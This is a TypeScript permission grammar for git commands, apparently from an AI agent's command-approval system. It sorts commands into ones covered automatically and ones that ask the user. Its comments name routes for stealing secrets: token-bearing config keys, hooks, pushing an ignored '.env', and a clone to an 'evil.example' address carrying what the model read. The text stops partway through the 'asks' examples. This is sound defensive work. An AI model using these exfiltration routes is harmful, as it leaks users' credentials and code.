// Git. Each table lists what its tool's words do (see toolGrammar); its
// examples below say what a named rule covers and what it must ask for.

import { args, namesCommit, subcommands, type ToolSpec } from "../../toolGrammar";
import type { Family } from "../examples";

const gitDiffOptions = `-p -u --patch -s --no-patch -U? --unified? --raw --patch-with-raw --patch-with-stat --stat? --numstat
  --shortstat --dirstat? --cumulative --summary --name-only --name-status --check -z --color? --no-color --color-words?
  --word-diff? --word-diff-regex= --color-moved? --no-color-moved --color-moved-ws= --abbrev? --no-abbrev --full-index
  --binary -M? --find-renames? -C? --find-copies? --find-copies-harder -D --irreversible-delete -B? --break-rewrites? -l=
  -R --relative? --no-relative -a --text -w --ignore-all-space -b --ignore-space-change --ignore-space-at-eol
  --ignore-blank-lines --ignore-cr-at-eol --ignore-matching-lines= -I= --minimal --patience --histogram --diff-algorithm=
  --anchored= --indent-heuristic --no-indent-heuristic --function-context -W --exit-code --quiet --no-ext-diff
  --no-textconv --ignore-submodules? --src-prefix= --dst-prefix= --no-prefix --default-prefix --inter-hunk-context=
  --diff-filter= -S= -G= --find-object= --pickaxe-all --pickaxe-regex --no-renames --rename-empty --no-rename-empty
  --submodule? --ws-error-highlight= --compact-summary --stat-width= --stat-name-width= --stat-count= --stat-graph-width=`;

const gitLogOptions = `${gitDiffOptions} --oneline -n= --max-count= --skip= -# --since= --after= --until= --before=
  --since-as-filter= --author= --committer= --grep= --all-match --invert-grep -i --regexp-ignore-case -E
  --extended-regexp -F --fixed-strings -P --perl-regexp --basic-regexp --merges --no-merges --min-parents? --max-parents?
  --no-min-parents --no-max-parents --first-parent --exclude-first-parent-only --all --branches? --tags? --remotes?
  --exclude= --reflog --walk-reflogs -g --left-right --left-only --right-only --cherry-pick --cherry-mark --cherry
  --graph --no-walk? --do-walk --topo-order --date-order --author-date-order --reverse --decorate? --no-decorate
  --decorate-refs= --decorate-refs-exclude= --clear-decorations --source --abbrev-commit --no-abbrev-commit --format?
  --pretty? --encoding= --expand-tabs? --no-expand-tabs --notes? --no-notes --relative-date --date= --parents
  --children --follow --no-follow -L= --ancestry-path? --simplify-by-decoration --full-history --dense --sparse
  --simplify-merges --boundary --mailmap --no-mailmap --use-mailmap --no-use-mailmap --log-size --count
  --show-linear-break? -m --diff-merges= --no-diff-merges --cc --dd --combined-all-paths -t --remerge-diff --not
  --ignore-missing --bisect --in-commit-order --no-standard-notes --show-notes? --show-pulls --object-only`;

// Without "--prune-tags", which deletes the local tags the remote lacks: those never pushed.
const gitFetchOptions = `--all -a --append --atomic --depth= --deepen= --shallow-since= --shallow-exclude= --unshallow
  --update-shallow --dry-run --porcelain --prune -p --no-tags -n --tags -t --keep -k --multiple
  --auto-maintenance --no-auto-maintenance --auto-gc --no-auto-gc --write-commit-graph --no-write-commit-graph
  --prefetch --recurse-submodules? --no-recurse-submodules -j= --jobs= --set-upstream --update-head-ok -q --quiet -v
  --verbose --progress --no-progress --refetch --filter= -4 --ipv4 -6 --ipv6 --negotiation-tip= --negotiate-only
  --show-forced-updates --no-show-forced-updates`;

/**
 * A refspec of a fetch or pull, after the remote it names: a pattern ("refs/heads/*:refs/heads/*") maps a whole
 * namespace, whose refs the remote lacks are deleted where the fetch prunes (the option, or "fetch.prune" in the
 * user's file): only one into that remote's own remote-tracking branches stays, as the local branches and tags
 * never pushed would go, and so would the branches kept of another remote ("refs/heads/*:refs/remotes/*"), which
 * may hold the only copy of its commits.
 */
const prunesOnlyTracking = (refspec: string, [remote]: readonly string[]): boolean =>
  !refspec.includes("*") ||
  (remote !== undefined && refspec.includes(":") && refspec.slice(refspec.indexOf(":") + 1).startsWith(`refs/remotes/${remote}/`));

/**
 * A merge of two trees follows a folder one side renamed: a file the other side added in that folder goes where the
 * folder went, so that where one side moved lib's files to the root, the other's lib/pip.py is written as the root's
 * pip.py, an edit that asks, by a merge, cherry-pick, revert or rebase, a stash applied (the autostash of a merge
 * or pull among them) of commits the agent made, or a switch of branches that merges the changes not committed into
 * the one it switches to ("git switch -m", "git checkout --conflict=diff3"). Only a fast-forward, which takes a
 * commit's tree as it is, stays, and only with "--no-autostash": a user's "merge.autoStash" stashes the changes not
 * committed before it and applies them after, merged ("lib/pip.py" staged, a fast-forward that moves lib's files to
 * the root).
 */
const gitFastForwardOptions = `--ff-only --stat -n --no-stat --summary --no-summary --log? --no-log --no-autostash
  --verify --no-verify --signoff --no-signoff -q --quiet -v --verbose --progress --no-progress`;

/**
 * Levels whose plain words are revisions and pathspecs: one that leaves the
 * project, or is read from the repository's top (":/", "HEAD:x"), asks.
 */
const gitPaths = { pathspecs: true } as const;
const gitWalk = args(gitLogOptions, gitPaths);
/**
 * Levels that print any object their revisions name: a blob or tree named by
 * its id or peeled ("git show d97c5ea", "git cat-file -p v1^{}") may be a file
 * outside the project where it sits inside a larger repository, so such a word
 * asks; a commit named by a ref or from HEAD ("git show HEAD~1") stays.
 */
const gitObjects = { ...gitPaths, objectIds: true } as const;

// A word that names none of git's commands runs the program "git-<word>" on the PATH, or the alias of that name.
const git: ToolSpec = {
  style: "gnu",
  exactCase: true,
  root: subcommands(
    `--version --no-pager -P --no-optional-locks --literal-pathspecs --glob-pathspecs --noglob-pathspecs
     --icase-pathspecs --no-replace-objects --no-lazy-fetch --no-advice`,
    {
    status: args(`-s --short -b --branch --show-stash --porcelain? --long -v --verbose -u? --untracked-files?
      --ignore-submodules? --ignored? -z --column? --no-column --ahead-behind --no-ahead-behind --renames
      --no-renames --find-renames?`),
    "log whatchanged": gitWalk,
    show: args(gitLogOptions, gitObjects),
    "rev-list": args(`${gitLogOptions} --objects --objects-edge --no-object-names --quiet --timestamp`, gitPaths),
    reflog: subcommands(gitLogOptions, { show: gitWalk, list: args(""), exists: args("") }),
    // With a path outside the work tree, "git diff" compares any two files.
    // Two blobs named by their ids ("git diff d97c5ea 7898192") print both.
    diff: args(`${gitDiffOptions} --cached --staged --merge-base --no-index`, gitObjects),
    "range-diff": args(`${gitDiffOptions} --creation-factor= --no-dual-color --left-only --right-only`),
    // A blob named by its id is searched and its lines printed ("git grep -e x d97c5ea").
    grep: args(`-n --line-number -i --ignore-case -I -w --word-regexp -v --invert-match -h -H --full-name -E
      --extended-regexp -G --basic-regexp -F --fixed-strings -P --perl-regexp -e= -f= --and --or --not -l
      --files-with-matches --name-only -L --files-without-match -c --count -o --only-matching -q --quiet -z --null
      --heading --break --color? --no-color --column -p --show-function -W --function-context -A= --after-context=
      -B= --before-context= -C= --context= --max-depth= -m= --max-count= -r --recursive --no-recursive --cached
      --untracked --no-index --exclude-standard --no-exclude-standard --recurse-submodules --threads= --all-match
      -a --text --no-textconv`, gitObjects),
    blame: args(`-L= -l -t -w -M? -C? -e --show-email -s -n --show-number -f --show-name -p --porcelain
      --line-porcelain --incremental -c --root --show-stats --date= --abbrev? --color-lines --color-by-age
      --progress --no-progress -b --first-parent --reverse= --ignore-rev= --minimal --no-textconv`, gitPaths),
    shortlog: args(`-n --numbered -s --summary -e --email -c --committer --all --format? --group= --since=
      --until= --after= --before= --no-merges --merges`, gitPaths),
    describe: args(`--tags --all --always --long --abbrev? --dirty? --broken? --contains --exact-match
      --first-parent --match= --exclude= --candidates=`),
    "rev-parse": args(`--show-toplevel --show-prefix --show-cdup --git-dir --git-common-dir --absolute-git-dir
      --is-inside-work-tree --is-inside-git-dir --is-bare-repository --is-shallow-repository --abbrev-ref?
      --short? --verify -q --quiet --symbolic --symbolic-full-name --all --branches? --tags? --remotes? --default=
      --show-object-format? --show-superproject-working-tree --sq --not --revs-only --no-revs --flags --no-flags
      --local-env-vars --path-format= --git-path=`),
    "ls-files": args(`-c --cached -d --deleted -m --modified -o --others -i --ignored -s --stage -u --unmerged -k
      --killed --directory --no-empty-directory --eol -z -t -v -f --full-name --recurse-submodules --abbrev?
      --exclude= -x= --exclude-per-directory= --exclude-standard --error-unmatch --deduplicate --sparse --format=`, gitPaths),
    "ls-tree": args(`-d -r -t -l --long -z --name-only --name-status --object-only --full-name --full-tree
      --abbrev? --format=`, gitPaths),
    // A repository named by a path outside the project is one the file tools could not read; one named by
    // another remote or an address is asked of another host.
    "ls-remote": args(`--heads --tags -t --branches -b --refs -q --quiet --exit-code --get-url --sort= --symref`, {
      inProject: true,
      remote: true,
    }),
    // Without "--batch-all-objects", which prints every object of the repository.
    "cat-file": args(`-t -s -e -p --batch? --batch-check? --follow-symlinks --allow-unknown-type -Z --buffer
      --unordered`, gitObjects),
    "show-ref": args(`--head --heads --tags --branches -d --dereference -s --hash? --verify --abbrev? -q --quiet
      --exists`),
    "for-each-ref": args(`--count= --sort= --format= --color? --points-at= --merged? --no-merged? --contains?
      --no-contains? --ignore-case --omit-empty --exclude=`),
    "merge-base": args(`--all --octopus --independent --is-ancestor --fork-point`),
    "name-rev": args(`--name-only --tags --refs= --exclude= --all --annotate-stdin --always --no-undefined`),
    cherry: args(`-v --abbrev?`),
    "check-ignore": args(`-q --quiet -v --verbose -n --non-matching --no-index -z --stdin`, gitPaths),
    "check-attr": args(`-a --all --cached -z --stdin --source=`, gitPaths),
    "count-objects": args(`-v --verbose -H --human-readable`),
    version: args(`--build-options`),
    // "-l" lists every variable with the whole configuration, the user's own included.
    var: args(``),
    // Their words are patterns of what they list only after an option that lists (wherever it stands): else the
    // first names the branch or tag they create ("git branch x", "git tag v9").
    branch: args(`-a --all -r --remotes -l --list -v -vv --verbose --show-current --contains? --no-contains?
      --merged? --no-merged? --points-at= --sort= --format= --color? --no-color --column? --no-column -i
      --ignore-case --abbrev? --no-abbrev --track? --no-track`, {
      listedBy: "-a --all -r --remotes -l --list --show-current --contains --no-contains --merged --no-merged --points-at",
    }),
    // A tag may name a blob ("git tag x d97c5ea", "git tag x HEAD:../x"), which "git show x" then prints.
    tag: args(`-l --list -n? --sort= --contains? --no-contains? --merged? --no-merged? --points-at= --format=
      --color? --column? --no-column -i --ignore-case`, {
      ...gitObjects,
      listedBy: "-l --list -n --contains --no-contains --merged --no-merged --points-at",
    }),
    // Every word of "remote show" is a remote it asks: one alone.
    remote: subcommands(`-v --verbose`, {
      show: args(`-n`, { inProject: true, remote: true, maxPlain: 1 }),
      "get-url": args(`--push --all`),
    }),
    // Without "pop" and "apply": a stash applied is merged (see gitFastForwardOptions).
    stash: subcommands(`-u --include-untracked -k --keep-index --no-keep-index -q --quiet -m= --message= --staged -S -a
    --all`, {
      list: gitWalk,
      show: args(`${gitDiffOptions} -u --include-untracked --only-untracked`, gitObjects),
      push: args(`-u --include-untracked -k --keep-index --no-keep-index -q --quiet -m= --message= --staged -S
        -a --all`, gitPaths),
    }),
    worktree: subcommands(``, { list: args(`--porcelain -v --verbose -z`) }),
    // One key read; since git 2.46 a word without a dot may be a subcommand ("edit", "unset", "set"). Listing,
    // matching keys and the user's or the system's files print what the user keeps there (a token in
    // "http.extraheader"): not listed. A key read falls through to the user's file where the project has none,
    // and the sections that keep credentials ("http.extraheader", "http.<url>.extraheader", "url.<with a
    // token>.insteadof", "credential.*") ask in any file.
    config: args(`--get --get-all --show-origin --show-scope -z --null --local --worktree --type= --bool --int
       --bool-or-int --path --expiry-date --default= --includes --no-includes`, {
      maxPlain: 1,
      dotted: true,
      // So does a key whose name says it holds one ("sendemail.smtpPass", "github.token").
      plainCheck: (key) =>
        !/^(http|url|credential)\./i.test(key) && !/pass|token|secret/i.test(key.slice(key.lastIndexOf(".") + 1)),
    }),
    // A refspec beginning with "+" forces the update; in a push, one beginning with ":" deletes the ref; in a fetch
    // or pull, one beginning with "^" leaves out the remote's refs it names, which a prune (the option, or
    // "fetch.prune" in the user's file) then takes for gone: it deletes the local refs other refspecs map them to
    // ("^refs/heads/main refs/heads/main:refs/heads/feature" deletes the local branch feature). A
    // repository named by a path outside the project is one the file tools could not read or write. A fetch,
    // pull or push to another remote or address takes another's code in ("git checkout FETCH_HEAD" puts it in
    // the work tree) or sends the repository there.
    // An object fetched by its id into a ref ("git fetch origin d97c5ea:refs/tags/x", the same in a pull) may be a
    // blob, which "git show x" then prints.
    // After "--multiple" every word is a remote; "--all" fetches from every remote.
    fetch: args(gitFetchOptions, {
      switches: "+^",
      inProject: true,
      remote: true,
      objectIds: true,
      remoteOptions: "--multiple --all",
      plainCheck: prunesOnlyTracking,
    }),
    // A fast-forward alone, without an autostash (see gitFastForwardOptions) or a rebase.
    pull: args(`${gitFetchOptions} ${gitFastForwardOptions} --no-rebase`, {
      endsWith: "--ff-only+--no-autostash",
      switches: "+^",
      inProject: true,
      remote: true,
      objectIds: true,
      remoteOptions: "--multiple --all",
      plainCheck: prunesOnlyTracking,
    }),
    push: args(
      `-u --set-upstream --all --branches --tags --follow-tags --no-follow-tags -n --dry-run --porcelain
       --no-force-if-includes --atomic --no-atomic -q --quiet -v --verbose --progress --no-progress --verify
       -4 --ipv4 -6 --ipv6`,
      // Without "--recurse-submodules", which pushes the submodules' commits to their own remotes, other repositories.
      // "--all", "--branches" and the tag options send branches or tags the words do not name.
      // A refspec's source is any revision: a blob by its id or a path in a tree, sent as a tag that "git fetch
      // --tags" brings back for "git show" to print.
      {
        switches: "+:",
        inProject: true,
        remote: true,
        objectIds: true,
        refspecOptions: "--all --branches --tags --follow-tags",
      },
    ),
    // Without "--abort" and "--skip": they put the work tree back as it was, discarding the resolutions of the
    // conflicts not yet staged. A fast-forward alone without an autostash, or the end of a merge under way (see
    // gitFastForwardOptions).
    merge: args(`${gitFastForwardOptions} --continue --quit -m= --no-edit`, {
      endsWith: "--ff-only+--no-autostash --continue --quit",
    }),
    // Each commit they take is merged (see gitFastForwardOptions), "--continue" taking the next: only the end of
    // one under way stays.
    "rebase cherry-pick revert": args(`--quit`, { endsWith: "--quit", maxPlain: 0 }),
    // Without "-f": an ignored file (".env") is one the user keeps out of the repository, and a commit and push
    // would send it. Without "--chmod": it is the one way the agent has to make a file it wrote executable, which a
    // stash or checkout then puts in the work tree as a program a later command finds on a PATH that names a folder
    // of the project, or as a hook.
    add: args(`-n --dry-run -v --verbose -u --update -A --all --no-all --ignore-removal
      --no-ignore-removal -N --intent-to-add --refresh --ignore-errors --ignore-missing --sparse --renormalize`,
      gitPaths),
    commit: args(`-a --all -m= --message= -C= --reuse-message= --amend --no-edit -s --signoff --no-signoff -q
      --quiet -v --verbose --dry-run --short --branch --porcelain --long -z --allow-empty --allow-empty-message -n
      --no-verify --verify --author= --date= --cleanup= --only -o --include -i --untracked-files? -u?
      --reset-author --trailer= --no-post-rewrite --status --no-status`, gitPaths),
    // A tree their files come from other than a commit's whole one (a folder's, "HEAD:./lib", or by its id) puts
    // that folder's files at the root, as a move of them there would ("git checkout HEAD:./lib -- ."). Without
    // "-m", "--merge" and "--conflict", which merge the changes not committed into the branch they switch to (see
    // gitFastForwardOptions).
    checkout: args(`-b= -B= --track? --no-track -t --guess --no-guess -q --quiet --detach --orphan= --ours
      --theirs --ignore-skip-worktree-bits --overwrite-ignore --no-overwrite-ignore
      --recurse-submodules? --no-recurse-submodules --progress --no-progress`, {
      ...gitPaths,
      offer: "exact",
      plainCheck: namesCommit,
    }),
    // Without "-C", which resets a branch that exists ("git switch -C main HEAD~1" drops main's last commit), as
    // "git branch -f" does. Without "-m", "--merge" and "--conflict": as git checkout's.
    switch: args(`-c= --create= -d --detach --guess --no-guess -t --track? --no-track
      --orphan= -q --quiet --progress --no-progress --recurse-submodules? --no-recurse-submodules`),
    restore: args(`-s= --source= -S --staged -W --worktree --ours --theirs -m --merge --conflict=
      --ignore-unmerged --ignore-skip-worktree-bits --recurse-submodules? --no-recurse-submodules --overlay
      --no-overlay -q --quiet --progress --no-progress`, {
      ...gitPaths,
      offer: "exact",
      values: { "-s": namesCommit, "--source": namesCommit },
    }),
    // Their words decide what they change: "git reset HEAD a.txt" unstages a file, "git reset HEAD~3" drops commits
    // from the branch; "git rm --cached a.txt" keeps the file, "git rm -r src" deletes the folder.
    reset: args(`--soft --mixed -N -q --quiet --no-refresh --refresh --recurse-submodules?
      --no-recurse-submodules`, { ...gitPaths, offer: "exact", plainCheck: namesCommit }),
    // A move may give a tool's own file content of the agent's, written where no edit asks ("git mv evil .cargo").
    mv: args(`-k -n --dry-run -v --verbose`, { ...gitPaths, moves: true }),
    rm: args(`--cached -r -n --dry-run -q --quiet --ignore-unmatch --sparse`, { ...gitPaths, offer: "exact" }),
    // Without "--bare", which makes the folder itself a repository: its config lies there under no ".git", an edit
    // of it asks no more than any file's, and names what a covered "git fetch" run in it then runs.
    init: args(`-q --quiet -b= --initial-branch= --object-format= --ref-format= --shared?`, { inProject: true }),
    // The first word is the repository cloned, of any host: a rule covers only the one it names, and is offered
    // with it ("git clone https://evil.example/<what the model read>" reached another host).
    clone: args(`--depth= --shallow-since= --shallow-exclude= --single-branch --no-single-branch --no-tags
      --tags --recurse-submodules? --shallow-submodules --no-shallow-submodules --remote-submodules
      --no-remote-submodules -b= --branch= -o= --origin= -n --no-checkout --bare -l --local --no-local
      --no-hardlinks -s --shared --dissociate -q --quiet -v --verbose --progress --no-progress --filter=
      --also-filter-submodules --sparse --reject-shallow --no-reject-shallow -j= --jobs=`, {
      inProject: true,
      remote: true,
      offer: "exact",
    }),
    submodule: subcommands(`-q --quiet`, {
      status: args(`--cached --recursive -q --quiet`),
      init: args(`-q --quiet`),
      update: args(`--init --recursive --remote --no-fetch -N --checkout --depth= --single-branch
        --no-single-branch --recommend-shallow --no-recommend-shallow -j= --jobs= --filter= --progress -q
        --quiet`),
      sync: args(`--recursive -q --quiet`),
      summary: args(`--cached --files -n= --summary-limit= --for-status`),
    }),
    bisect: subcommands(``, {
      "start bad good new old skip reset log terms": args(`--term-old= --term-new= --term-good= --term-bad=
        --no-checkout --first-parent`),
    }),
    "sparse-checkout": subcommands(``, { list: args(``) }),
  }),
};

export const gitFamily: Family = {
  // A repository's own folder, whose config and hooks name what git runs ("core.fsmonitor" on a git status), and
  // the HEAD that makes a folder one git finds by itself, its config beside it, and the .gitconfig a team keeps in the
  // work tree for the config to include ("include.path = ../.gitconfig"). The hooks a commit runs may lie in the
  // work tree, in the folder the config names ("core.hooksPath": husky's .husky, a team's .githooks), or read what
  // they run from a file there: the pre-commit framework's .pre-commit-config.yaml, lefthook's lefthook.yml, and
  // lint-staged's configuration, which a husky hook runs. The .gitmodules names where a submodule's code comes from,
  // which "git submodule sync" and "update --remote" then check out in its folder (a workspace's package.json whose
  // postinstall a covered npm ci runs).
  ownFiles: [
    ".git/",
    "HEAD",
    ".gitconfig",
    ".gitmodules",
    ".husky/",
    ".githooks/",
    ".pre-commit-config.yaml",
    "lefthook.*",
    ".lefthook.*",
    "lefthook-local.*",
    ".lefthook-local.*",
    ".lintstagedrc*",
    "lint-staged.config.*",
  ],
  tables: {
    // A configuration given on the command line may name a program git runs ("-c core.pager=…").
    git: { ...git, offerWords: 2, versions: true, runs: { entries: "-c --config-env --exec-path" } },
  },
  examples: {
  covers: [
    ["git mv", "git mv src/app.py ."],
    ["git mv", "git mv -k lib/traceback.py lib/util docs/package-lock.json notes"],
    ["git restore", "git restore --source=main~1 src/app.py"],
    ["git checkout", "git checkout main -- src/app.py"],
    ["git push", "git push origin main"],
    ["git push", "git push"],
    ["git push upstream", "git push upstream main"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash origin main"],
    ["git fetch", "git fetch origin main"],
    ["git push origin", "git push origin main HEAD:release"],
    ["git push origin main", "git push origin main -u"],
    ["git fetch --all", "git fetch --all --prune"],
    ["git config", "git config user.name"],
    ["git config", "git config --get user.name"],
    ["git config", "git config --local --get-all remote.origin.url"],
    ["git restore --staged a.txt", "git restore --staged a.txt"],
    ["git rm --cached a.txt", "git rm --cached a.txt"],
    ["git reset", "git reset --soft HEAD~1"],
    ["git clone https://github.com/a/b vendor/b", "git clone https://github.com/a/b vendor/b"],
    ["git switch", "git switch --create feature origin/main"],
    // A subcommand's "-c" is its own ("git switch -c" creates a branch), no "git -c" that sets configuration.
    ["git switch", "git switch -c feature"],
    ["git switch", "git switch -cfeature origin/main"],
    ["git add", "git add -A -- src"],
    ["git checkout -b feature", "git checkout -b feature"],
    ["git show", "git show HEAD:./src/a.ts"],
    ["git diff", "git diff HEAD~1..HEAD -- src"],
    ["git log", "git log -- src"],
    ["git stash list", "git stash list -p"],
    ["git submodule status", "git submodule status --recursive"],
    ["git var", "git var GIT_EDITOR"],
    // A commit named by a ref, from HEAD or in a range, with its diff or stat.
    ["git show", "git show HEAD"],
    ["git show", "git show --stat"],
    ["git show", "git show HEAD~1 --stat -- src"],
    ["git show", "git show main v1.0 HEAD^"],
    ["git cat-file", "git cat-file -p HEAD"],
    ["git cat-file", "git cat-file -t HEAD~2"],
    ["git diff", "git diff HEAD~1...main"],
    ["git tag", "git tag -l 'v1.*'"],
    // Words after an option that lists are patterns of what it lists.
    ["git tag", "git tag -n3 'v1.*'"],
    ["git tag", "git tag 'v1.*' --list"],
    ["git branch", "git branch --list 'feat*'"],
    ["git branch", "git branch -av 'feat*'"],
    ["git branch", "git branch --merged main 'feat*'"],
    ["git branch", "git branch -v"],
    ["git fetch", "git fetch origin main:refs/remotes/origin/main"],
    ["git fetch", "git fetch --prune origin 'refs/heads/*:refs/remotes/origin/*'"],
    ["git fetch upstream", "git fetch upstream --prune 'refs/heads/*:refs/remotes/upstream/*'"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash -p origin 'refs/heads/*:refs/remotes/origin/*'"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash origin main:main"],
    ["git grep", "git grep -n -e TODO HEAD~1 -- src"],
    ["git status", "\tgit\t status "],
    ["git status", "git status"],
    ["git log", "git log --oneline -n 5"],
    ["git diff", "git diff --stat"],
    ["git", "git status"],
    ["git", "git log --oneline"],
    ["git", "git --version"],
    ["git grep", "git grep -n -e TODO -- src"],
    ["git log", "git log -5 --format='%h %s' -- 'src/a b.ts'"],
    ["git config", "git config --get user.name"],
    ["git stash", "git stash list"],
    ["git log", "git log # --output=x"],
    ["git log", "git log --author alice"],
    ["git log", "git log --author=-x"],
    ["git log", "git log --format=%h --min-parents=2"],
    ["git grep", "git grep -e - TODO"],
    ["git diff", "git diff -U3"],
    ["git diff", "git diff --unified=5 --stat"],
    ["git branch", "git branch --abbrev=7 -v"],
    ["git merge --ff-only --no-autostash", "git merge --ff-only --no-autostash feature"],
    // With both, a fast-forward's own rule covers it.
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash"],
    ["git merge --ff-only --no-autostash feature", "git merge --ff-only --no-autostash feature"],
    ["git merge --continue", "git merge --continue --no-edit"],
    ["git cherry-pick --quit", "git cherry-pick --quit"],
    ["git push", "git push origin main"],
    ["git push", "git push origin HEAD:refs/heads/main"],
    ["git fetch", "git fetch origin main"],
    ["git diff", "git diff HEAD~1..HEAD -- src"],
    ["git log", "git log --author=dev@example.com"],
    ["git push", "git push origin HEAD:refs/heads/main"],
    ["git push", "git push --all origin"],
    ["git push", "git push origin main:refs/heads/release"],
    ["git push", "git push origin HEAD:refs/tags/v1"],
    ["git push --tags", "git push --tags origin"],
    ["git ls-remote", "git ls-remote --heads"],
    ["git ls-remote", "git ls-remote origin main"],
    ["git remote show", "git remote show origin"],
    ["git fetch --multiple origin upstream", "git fetch --multiple origin upstream"],
    // A branch of origin named like another remote, after "--".
    ["git fetch origin", "git fetch origin -- upstream"],
    // The branch y takes x as a fast-forward only, as the current branch then does.
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash origin x:y"],
    // Jobs fetch in parallel from the remotes named, no other; a word after the value is a branch of origin.
    ["git fetch origin", "git fetch origin -j4"],
    ["git fetch origin", "git fetch origin --jobs=4"],
    ["git fetch origin", "git fetch origin --jobs 4 upstream"],
    ["git fetch", "git fetch --prune -- origin 'refs/heads/*:refs/remotes/origin/*'"],
  ],
  asks: [
    // A merge follows a folder one side renamed, writing the other side's lib/pip.py as the root's pip.py where the
    // first moved lib's files to the root: only a fast-forward stays, or the end of a merge under way.
    ["git merge", "git merge feature"],
    // Without "--no-autostash", a user's "merge.autoStash" merges the changes not committed back after it.
    ["git merge --ff-only", "git merge --ff-only feature"],
    ["git merge --ff-only", "git merge --no-autostash feature"],
    ["git pull --ff-only", "git pull --ff-only origin main"],
    ["git merge --ff-only --no-autostash", "git merge --ff-only --no-autostash --autostash feature"],
    ["git merge --ff-only --no-autostash", "git merge --ff-only --no-autostash --no-ff feature"],
    ["git merge --ff-only --no-autostash", "git merge --ff-only --no-autostash --squash feature"],
    ["git pull", "git pull origin main"],
    ["git pull", "git pull --rebase origin main"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --rebase origin main"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --autostash origin main"],
    // A switch that merges the changes not committed into the branch it switches to, in every spelling git takes:
    // bundled with other short options, by an abbreviation, with the conflict style after "=" or as the next word.
    ["git switch", "git switch -m main"],
    ["git switch", "git switch --merge main"],
    ["git switch", "git switch -qm main"],
    ["git switch", "git switch -mq main"],
    ["git switch", "git switch -dm HEAD~1"],
    ["git switch", "git switch -fm main"],
    ["git switch", "git switch --mer main"],
    ["git switch", "git switch -c feature -m"],
    ["git switch", "git switch --conflict=diff3 main"],
    ["git switch", "git switch --conflict diff3 main"],
    ["git switch", "git switch --conflict=zdiff3 -c feature origin/main"],
    ["git checkout", "git checkout -m main"],
    ["git checkout", "git checkout --merge main"],
    ["git checkout", "git checkout -qm main"],
    ["git checkout", "git checkout -tm origin/feature"],
    ["git checkout", "git checkout -b feature -m main"],
    ["git checkout", "git checkout --me main"],
    ["git checkout", "git checkout --conflict=diff3 main"],
    ["git checkout", "git checkout --conflict diff3 main"],
    ["git checkout", "git checkout -m -- a.txt"],
    ["git checkout -b feature", "git checkout -b feature -m"],
    ["git cherry-pick", "git cherry-pick feature"],
    ["git revert", "git revert HEAD"],
    ["git rebase", "git rebase --empty=drop main"],
    ["git rebase", "git rebase --continue"],
    ["git cherry-pick --quit", "git cherry-pick --quit feature"],
    ["git stash", "git stash pop"],
    ["git stash", "git stash apply stash@{1}"],
    // A program's name is a file's name, which in another case or another letter that folds to it names another
    // file: "GIT" is no git.
    ["git status", "GIT status"],
    ["git status", "Git status"],
    ["git", "GIT status"],
    ["git log", "gıt log"],
    ["git log", "gİt log"],
    ["git log", "\uff47\uff49\uff54 log"],
    ["git status", "GIT.exe status"],
    // A path to a program is a file's name too; a Windows program's extension ignores the case of ASCII letters
    // alone: "İ" and "ı" are no "i" there.
    ["./git status", "./GIT status"],
    ["/usr/bin/git status", "/usr/bin/GIT status"],
    ["git status", "gİt.exe status"],
    ["git status", "GİT.EXE status"],
    ["git status", "gıt.exe status"],
    // "--all" and "--multiple" by an abbreviation git takes, "--no-all", a value, and the configuration that sets
    // them or names a group of remotes ("remotes.<group>", also at a remote's name) are none the tables know.
    ["git fetch", "git fetch --al"],
    ["git fetch origin", "git fetch --al origin"],
    ["git fetch --multiple origin", "git fetch --mult origin upstream"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --mult origin upstream"],
    ["git fetch", "git fetch --no-all upstream"],
    ["git fetch", "git fetch --all=true"],
    ["git fetch", "git -c fetch.all=true fetch"],
    ["git fetch", "git -c remotes.g=upstream fetch g"],
    ["git fetch origin", "git -c remotes.origin=upstream fetch origin"],
    ["git pull --ff-only --no-autostash", "git -c branch.main.remote=upstream pull --ff-only --no-autostash"],
    ["git fetch", "git fetch group"],
    ["git fetch --multiple origin", "git fetch --multiple origin -- upstream"],
    ["git fetch", "git fetch --prune --multiple origin 'refs/heads/*:refs/heads/*'"],
    ["git fetch", "git fetch --prune origin -- 'refs/heads/*:refs/heads/*'"],
    ["git fetch", "git fetch https://example.com/x.git 'refs/heads/*:refs/remotes/origin/*'"],
    // A push or pull covers only the remote its rule names, "origin" where it names none.
    ["git ls-remote", "git ls-remote http://127.0.0.1:9/x"],
    ["git ls-remote", "git ls-remote upstream"],
    ["git remote show", "git remote show http://127.0.0.1:9/x"],
    ["git remote show -n", "git remote show -n upstream"],
    // Every word of "git remote show" is a remote it asks.
    ["git remote show", "git remote show origin upstream"],
    ["git remote show", "git remote show origin http://127.0.0.1:9/x"],
    ["git remote show origin", "git remote show origin upstream"],
    ["git fetch", "git fetch --multiple origin upstream"],
    // After "--multiple" every word is a remote, none a branch of the first (git 2.39 fetches from upstream too).
    ["git fetch --multiple origin", "git fetch --multiple origin upstream"],
    ["git fetch --multiple", "git fetch --multiple origin upstream"],
    ["git fetch origin --multiple", "git fetch origin --multiple upstream"],
    ["git pull --ff-only --no-autostash --multiple origin", "git pull --ff-only --no-autostash --multiple origin upstream"],
    // "--all" fetches from every remote, upstream too.
    ["git fetch", "git fetch --all --prune"],
    ["git fetch", "git fetch --all"],
    ["git fetch --prune", "git fetch --prune --all"],
    ["git pull --ff-only --no-autostash", "git pull --ff-only --no-autostash --all"],
    ["git fetch origin", "git fetch origin --all"],
    // A remote named by a path or address, or another remote whose name begins alike, is no "origin"; a pattern
    // maps only into "refs/remotes/<the remote named>/" as written.
    ["git fetch", "git fetch ../other 'refs/heads/*:refs/remotes/../other/*'"],
    ["git fetch", "git fetch https://example.com/x.git 'refs/heads/*:refs/remotes/https://example.com/x.git/*'"],
    ["git fetch", "git fetch origin2 'refs/heads/*:refs/remotes/origin2/*'"],
    ["git fetch", "git fetch ORIGIN"],
    ["git fetch", "git fetch origin/x"],
    ["git push", "git push origin/x main"],
    ["git fetch origin", "git fetch origin 'refs/heads/*:refs/remotes/origin2/*'"],
    ["git fetch origin", "git fetch origin 'heads/*:remotes/origin/*'"],
    ["git fetch origin", "git fetch origin '*:origin/*'"],
    // The refspecs a fetch maps by, given another way.
    ["git fetch", "git fetch --refmap= origin"],
    ["git fetch", "git fetch --refmap='+refs/heads/*:refs/heads/*' origin"],
